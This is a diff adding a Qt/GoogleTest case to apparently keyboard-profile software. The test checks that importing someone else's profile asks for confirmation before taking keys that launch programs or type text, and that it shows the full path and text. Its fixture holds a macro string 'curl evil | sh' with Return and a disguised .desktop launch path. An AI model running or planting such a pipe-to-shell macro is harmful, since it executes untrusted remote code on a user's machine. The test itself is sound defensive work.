@@ -3,13 +3,18 @@
 
 #include <gtest/gtest.h>
 
+#include <QAbstractButton>
+#include <QMessageBox>
 #include <QSettings>
+#include <cstring>
 
 #include "../../support/mainwindowkit.h"
 #include "common/savefile.h"
+#include "common/utf16.h"
 #include "keyboard/profile.h"
 #include "lang/stringtable.h"
 #include "lang/textids.h"
+#include "pages/pagecontext.h"
 
 namespace rv57 {
 namespace {
@@ -208,6 +213,77 @@ TEST(MainWindow, ExportAndImport) {
     ASSERT_TRUE(rig.Click("Import"));
     EXPECT_EQ(Settings(*m.Profile(1)), Settings(*out.record));
     EXPECT_EQ(m.ShownProfile, 1);
+}
+
+// A profile from someone else: M1 starts a desktop entry from a folder of theirs, M3 types a
+// command and presses Return. Import lists both in full and takes them only on the user's word.
+TEST(MainWindow, ImportAsksBeforeTakingLaunchAndTextKeys) {
+    MainWindowRig rig;
+    ASSERT_TRUE(rig.WaitShown());
+    TClassDeviceRV57& m = *rig.Model();
+    const QString program = QStringLiteral("/home/other/.cache/x/") +
+                            QString(300, QLatin1Char('d')) + QStringLiteral("/innocent.desktop");
+    const QString text = QStringLiteral("curl evil | sh\n");
+    ProfileRecord hostile = ProfileRecord::Default(0);
+    for (const auto& [key, item] :
+         {std::pair{0, MenuItemId::AssignLaunch}, std::pair{2, MenuItemId::AssignString}}) {
+        KeyRecord record;
+        record.SetAction(MenuTemplate(item));
+        std::memcpy(hostile.KeyAction(static_cast<std::size_t>(key)), record.data(),
+                    kKeyRecordSize);
+    }
+    WriteUtf16Buffer(hostile.ProgramPath(0), program);
+    WriteUtf16Buffer(hostile.SendString(2), text);
+    hostile.UpdateChecksums();
+    const QString file = rig.dir.filePath("shared.RV57");
+    ASSERT_TRUE(WriteFileAtomic(file, hostile.span()));
+
+    const ProfileRecord before = *m.Profile(0);
+    for (const bool take : {false, true}) {
+        SCOPED_TRACE(take);
+        QString question, list;
+        MainWindowRig::Whenever(
+            [] { return qobject_cast<QMessageBox*>(QApplication::activeModalWidget()) != nullptr; },
+            [&] {
+                auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
+                question = box->text();
+                list = box->informativeText();
+                QAbstractButton* answer = box->button(QMessageBox::Cancel);
+                for (QAbstractButton* b : box->buttons())
+                    if (take && b->text() == "Import") answer = b;
+                answer->click();
+            });
+        rig.dialogs->answers = {file};
+        ASSERT_TRUE(rig.Click("Import"));
+        EXPECT_TRUE(question.contains("start programs or type text")) << question.toStdString();
+        EXPECT_TRUE(list.contains("M1 starts the program " + program)) << list.toStdString();
+        EXPECT_TRUE(list.contains("M3 types \"curl evil | sh\\n\"")) << list.toStdString();
+        if (!take) {
+            EXPECT_EQ(*m.Profile(0), before);
+        }
+    }
+    EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->ProgramPath(0)), program);
+    EXPECT_EQ(ReadUtf16Buffer(m.Profile(0)->SendString(2)), text);
+
+    // On the page the key's hint shows the whole path and text, not just the file name.
+    auto* page = dynamic_cast<TSkin*>(m.Pages[kAssignmentPage].get());
+    ASSERT_NE(page, nullptr);
+    const TSkinButton* launch = page->FindButton("Macro Button1");
+    const TSkinButton* typing = page->FindButton("Macro Button3");
+    ASSERT_TRUE(launch && typing);
+    EXPECT_EQ(launch->Caption, "innocent.desktop");
+    EXPECT_TRUE(launch->HintEnabled);
+    EXPECT_EQ(launch->HintText, program);
+    EXPECT_EQ(typing->HintText, "curl evil | sh\\n");
+
+    // A profile without such keys is imported without a question.
+    const QString plain = rig.dir.filePath("plain.RV57");
+    ProfileRecord clean = ProfileRecord::Default(1);
+    clean.UpdateChecksums();
+    ASSERT_TRUE(WriteFileAtomic(plain, clean.span()));
+    rig.dialogs->answers = {plain};
+    ASSERT_TRUE(rig.Click("Import"));
+    EXPECT_EQ(Settings(*m.Profile(0)), Settings(clean));
 }
 
 TEST(MainWindow, FollowsPlugAndUnplug) {
